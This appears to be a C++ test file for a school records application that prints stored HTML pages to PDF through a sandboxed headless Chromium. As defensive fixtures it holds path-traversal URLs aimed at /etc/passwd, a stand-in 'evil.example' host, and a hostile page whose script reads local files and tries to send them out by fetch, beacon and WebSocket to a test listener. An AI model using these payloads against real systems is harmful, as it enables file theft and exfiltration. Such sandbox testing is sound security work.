#include "impresion/TrabajoImpresion.h"

#include <arpa/inet.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <stdlib.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include "apoyo/Entorno.h"
#include "apoyo/Huerfanos.h"
#include "apoyo/Proceso.h"
#include "apoyo/Variable.h"
#include "plataforma/Escritorio.h"

namespace orvendal {
namespace {

using pruebas::Variable;

// An executable script at `ruta`.
void guion(const fs::path& ruta, const std::string& cuerpo) {
    pruebas::escribir(ruta, "#!/bin/sh\n" + cuerpo);
    fs::permissions(ruta, fs::perms::owner_all);
}

TEST(TrabajoImpresion, RequestsAreAnsweredOnlyFromFilesBelowTheRoot) {
    const fs::path raiz = "/archivo";
    const std::string o(kOrigenPaginas);
    struct Caso {
        std::string url;
        std::optional<fs::path> archivo;
    };
    for (const Caso& c : {
             Caso{o + "/57-2026/archivos/boletines/P1/1001.html", raiz / "57-2026/archivos/boletines/P1/1001.html"},
             Caso{o + "/57-2026/configuracion.txt?azar=1#x", raiz / "57-2026/configuracion.txt"},
             Caso{o + "/57-2026/archivos/infoFinal/1001%20Ana%20P%C3%A9rez.html",
                  raiz / "57-2026/archivos/infoFinal/1001 Ana P\u00e9rez.html"},
             Caso{o + "/a/%2E%2E/%2E%2E/%2E%2E/etc/passwd", std::nullopt},
             Caso{o + "/", std::nullopt},
             Caso{o + "/a/b/../../../etc/passwd", std::nullopt},
             Caso{o + ".evil.example/etc/passwd", std::nullopt},
             Caso{"https://historico.invalid.evil.example/x", std::nullopt},
             Caso{"file:///etc/passwd", std::nullopt},
             Caso{"http://127.0.0.1:8080/robar?d=1", std::nullopt},
             Caso{"data:text/html,hola", std::nullopt},
             Caso{o + "/x%00.html", std::nullopt},
         })
        EXPECT_EQ(archivoPedido(raiz, c.url), c.archivo) << c.url;

    EXPECT_EQ(direccionPagina(raiz, raiz / "57-2026/archivos/pazysalvos/1001 Ana.html"),
              o + "/57-2026/archivos/pazysalvos/1001%20Ana.html");
    EXPECT_EQ(direccionPagina(raiz, "/otra/57-2026/index.html"), std::nullopt);
    EXPECT_EQ(direccionPagina(raiz, raiz / "../etc/passwd"), std::nullopt);
}

TEST(TrabajoImpresion, TheBrowserGetsNoPasswordNoFileAccessAndNoNetwork) {
    pruebas::DirectorioTemporal t;
    // A browser that leaves its environment and its arguments, and goes.
    guion(t.ruta() / "navegador", "env > '" + (t.ruta() / "navegador.env").string() + "'\nprintf '%s\\n' \"$@\" > '" +
                                      (t.ruta() / "navegador.args").string() + "'\n");
    const fs::path pagina = t.ruta() / "1001.html";
    pruebas::escribir(pagina, "<html>boletin</html>");

    Variable navegador("ORVENDAL_NAVEGADOR", (t.ruta() / "navegador").string());
    Variable clave("ORVENDAL_CLAVE", "S\u00e9cr\u00e9to #1");
    Variable otra("ORVENDAL_PRUEBA_OTRA", "sigue");
    auto hecho = renderizarPdf(pagina, t.ruta() / "1001.pdf", {.raiz = t.ruta()});
    ASSERT_FALSE(hecho.ok());
    EXPECT_NE(hecho.error().motivo.find("el navegador se cerró antes de tiempo"), std::string::npos)
        << hecho.error().motivo;
    EXPECT_FALSE(fs::exists(t.ruta() / "1001.pdf"));

    const std::string entorno = pruebas::leer(t.ruta() / "navegador.env");
    EXPECT_NE(entorno.find("ORVENDAL_PRUEBA_OTRA=sigue\n"), std::string::npos) << entorno;
    EXPECT_EQ(entorno.find("ORVENDAL_CLAVE"), std::string::npos) << entorno;
    EXPECT_EQ(entorno.find("S\u00e9cr\u00e9to"), std::string::npos) << entorno;
    const std::string argumentos = pruebas::leer(t.ruta() / "navegador.args");
    EXPECT_EQ(argumentos.find("allow-file-access"), std::string::npos) << argumentos;
    EXPECT_EQ(argumentos.find("file://"), std::string::npos) << argumentos;
    EXPECT_NE(argumentos.find("\n--proxy-server=127.0.0.1:"), std::string::npos) << argumentos;
    EXPECT_NE(argumentos.find("\n--proxy-bypass-list=<-loopback>\n"), std::string::npos) << argumentos;
    EXPECT_NE(argumentos.find("\n--remote-debugging-pipe\n"), std::string::npos) << argumentos;
    // Its profile was a folder of its own, gone with the job.
    auto perfil = argumentos.find("--user-data-dir=");
    ASSERT_NE(perfil, std::string::npos);
    const std::string carpeta = argumentos.substr(perfil + 16, argumentos.find('\n', perfil) - perfil - 16);
    EXPECT_FALSE(fs::exists(carpeta)) << carpeta;
}

}  // namespace
}  // namespace orvendal

namespace orvendal {
namespace {

// A listener on loopback that a hostile page would send what it read to.
struct Escucha {
    Escucha() {
        fd = ::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
        sockaddr_in dir{};
        dir.sin_family = AF_INET;
        dir.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t largo = sizeof dir;
        ::bind(fd, reinterpret_cast<sockaddr*>(&dir), sizeof dir);
        ::listen(fd, 64);
        ::getsockname(fd, reinterpret_cast<sockaddr*>(&dir), &largo);
        puerto = ntohs(dir.sin_port);
    }
    ~Escucha() { ::close(fd); }
    // Whether anything connected: it would wait in the accept queue.
    bool alcanzada() const {
        int c = ::accept4(fd, nullptr, nullptr, SOCK_CLOEXEC);
        if (c >= 0) ::close(c);
        return c >= 0;
    }
    int fd;
    int puerto = 0;
};

struct PaginaHostil : ::testing::Test {
    PaginaHostil() {
        pruebas::adoptarHuerfanos();
        fs::create_directories(carpeta);
    }
    std::string pdfATexto(const fs::path& pdf) { return pruebas::ejecutar({"pdftotext", pdf.string(), "-"}).salida; }
    pruebas::DirectorioTemporal t;
    const fs::path raiz = t.ruta() / "Orvendal";
    const fs::path carpeta = raiz / "57-2026" / "archivos" / "boletines" / "P1";
    Escucha escucha;
};

TEST_F(PaginaHostil, ReadsNoLocalFileAndSendsNothing) {
    ASSERT_TRUE(buscarNavegador()) << "no chromium-headless-shell or chromium on PATH";
    const std::string destino = "127.0.0.1:" + std::to_string(escucha.puerto);
    fs::create_symlink("/etc/passwd", carpeta / "enlace.txt");
    ASSERT_EQ(::mkfifo((carpeta / "tubo.png").c_str(), 0600), 0);  // an image that never answers
    pruebas::escribir(carpeta / "1001.html",
                      "<html><body><p>PAGINA HOSTIL</p>"
                      "<iframe src=\"file:///etc/passwd\"></iframe>"
                      "<iframe src=\"../../../../../../../../etc/passwd\"></iframe>"
                      "<iframe src=\"enlace.txt\"></iframe>"
                      "<img src=\"tubo.png\"><img src=\"http://" +
                          destino +
                          "/imagen.png\">"
                          "<link rel=\"stylesheet\" href=\"http://localhost:" +
                          std::to_string(escucha.puerto) +
                          "/e.css\">"
                          "<script>var robado = '';"
                          "try { var x = new XMLHttpRequest(); x.open('GET', 'file:///etc/passwd', false); x.send();"
                          "  robado = x.responseText; } catch (e) {}"
                          "fetch('file:///etc/passwd').then(function(r) { return r.text(); })"
                          "  .then(function(t) { robado += t; }).catch(function() {});"
                          "fetch('http://" +
                          destino +
                          "/robar', {method: 'POST', body: 'x' + robado}).catch(function() {});"
                          "navigator.sendBeacon('http://" +
                          destino +
                          "/baliza', 'x');"
                          "try { new WebSocket('ws://" +
                          destino +
                          "/'); } catch (e) {}"
                          "document.write('<p>FIN DEL GUION ' + robado.length + '</p>');"
                          "</script></body></html>");
    const fs::path pdf = t.ruta() / "hostil.pdf";
    auto hecho = renderizarPdf(carpeta / "1001.html", pdf, {.raiz = raiz, .limite = std::chrono::seconds(60)});
    ASSERT_TRUE(hecho.ok()) << hecho.error().motivo;
    const std::string texto = pdfATexto(pdf);
    EXPECT_NE(texto.find("PAGINA HOSTIL"), std::string::npos) << texto;
    EXPECT_NE(texto.find("FIN DEL GUION 0"), std::string::npos) << texto;
    EXPECT_EQ(texto.find("root:"), std::string::npos) << texto;
    EXPECT_FALSE(escucha.alcanzada());
    EXPECT_EQ(pruebas::procesosQueQuedan(), std::vector<std::string>{});
}

TEST_F(PaginaHostil, AnEndlessPageEndsAtItsTimeWithNothingLeft) {
    ASSERT_TRUE(buscarNavegador()) << "no chromium-headless-shell or chromium on PATH";
    struct Caso {
        const char* pagina;
    };
    for (const Caso& c : {Caso{"<html><body>x<script>while (true) {}</script></body></html>"},
                          Caso{"<html><body>x<script>setTimeout(function() { while (true) {} }, 10);</script>"}}) {
        pruebas::escribir(carpeta / "1002.html", c.pagina);
        std::string perfiles;
        auto hecho = renderizarPdf(carpeta / "1002.html", t.ruta() / "bucle.pdf",
                                   {.raiz = raiz, .limite = std::chrono::seconds(3)});
        ASSERT_FALSE(hecho.ok()) << c.pagina;
        EXPECT_NE(hecho.error().motivo.find("la página no terminó a tiempo"), std::string::npos)
            << hecho.error().motivo;
        EXPECT_FALSE(fs::exists(t.ruta() / "bucle.pdf"));
        EXPECT_EQ(pruebas::procesosQueQuedan(), std::vector<std::string>{}) << c.pagina;
    }
}

}  // namespace
}  // namespace orvendal

#include "apoyo/SistemaCaptura.h"
#include "descarga/Descarga.h"
#include "impresion/ColaImpresion.h"
#include "impresion/Lotes.h"
#include "servicio/Alumnos.h"
#include "servicio/Materias.h"
#include "servicio/Salones.h"

namespace orvendal {
namespace {

// What a PDF shows: its text, and how many images it holds.
std::string vista(const fs::path& pdf) {
    auto imagenes = pruebas::ejecutar({"pdfimages", "-list", pdf.string()}).salida;
    const auto lineas = std::count(imagenes.begin(), imagenes.end(), '\n');
    return pruebas::ejecutar({"pdftotext", pdf.string(), "-"}).salida + "\nimagenes: " + std::to_string(lineas - 2);
}

// Each kind's stored page, rendered without file access under the job's own origin, shows what
// the browser showed from file:// with file access: the same text (the school's data the scripts
// fill in among it) and the same images.
TEST(TrabajoImpresion, EveryKindRendersAsItDidFromFileWithFileAccess) {
    auto navegador = buscarNavegador();
    ASSERT_TRUE(navegador) << "no chromium-headless-shell or chromium on PATH";
    pruebas::Entorno e;
    e.sesion();
    Salones salones;
    salones.cargar("\r\n101,Primero A\xAE");
    Alumnos alumnos;
    Materias materias;
    ASSERT_TRUE(descargarHistorico(e.tarea, salones, alumnos, materias)->fallos.empty());
    pruebas::SistemaCaptura sistema;
    AvisosCola avisos;
    struct Caso {
        TipoLote tipo;
        const char* ruta;
        bool datos;  // its scripts fill in the school's data from configuracion.txt
    };
    const Caso paginas[] = {{TipoLote::boletines, "boletines/P1/1001.html", true},
                            {TipoLote::informeFinal, "infoFinal/1001.html", true},
                            {TipoLote::certificadoFinal, "certificados/1001.html", true},
                            {TipoLote::pazYSalvos, "pazysalvos/1001.html", false},
                            {TipoLote::observador, "observador/1001.html", false},
                            {TipoLote::hojaMatricula, "matriculas/1001.html", true},
                            {TipoLote::planillaTrabajo, "planillaT/1011.html", false}};
    for (const auto& [tipo, ruta, datos] : paginas) {
        ColaImpresion cola(OpcionesCola{}, sistema, avisos);
        Tarea lote(e.contexto, e.valores, e.seguimiento);
        ASSERT_TRUE(
            ejecutarLote(lote, cola, {.tipo = tipo, .salon = 101, .periodo = 1, .salida = SalidaLote::soloDescargar})
                .ok());
        const fs::path pagina = e.historico() / "archivos" / ruta;
        const fs::path antes = e.temporal.ruta() / "antes.pdf", ahora = e.temporal.ruta() / "ahora.pdf";
        pruebas::DirectorioTemporal perfil;
        std::vector<std::string> argv = {*navegador,
                                         "--headless",
                                         "--disable-gpu",
                                         "--no-first-run",
                                         "--no-pdf-header-footer",
                                         "--virtual-time-budget=5000",
                                         "--allow-file-access-from-files",
                                         "--user-data-dir=" + perfil.ruta().string(),
                                         "--print-to-pdf=" + antes.string(),
                                         direccionArchivo(pagina)};
        if (::geteuid() == 0) argv.insert(argv.begin() + 2, "--no-sandbox");
        pruebas::ejecutar(argv);
        auto hecho = renderizarPdf(pagina, ahora, {.raiz = e.ajustes().archivo});
        ASSERT_TRUE(hecho.ok()) << hecho.error().motivo;
        const std::string esperada = vista(antes);
        EXPECT_EQ(esperada.find("DANE 111001000123") != std::string::npos, datos) << ruta << esperada;
        EXPECT_EQ(vista(ahora), esperada) << ruta;
        EXPECT_EQ(esperada.find("imagenes: 0"), std::string::npos) << ruta << esperada;
    }
}

}  // namespace
}  // namespace orvendal
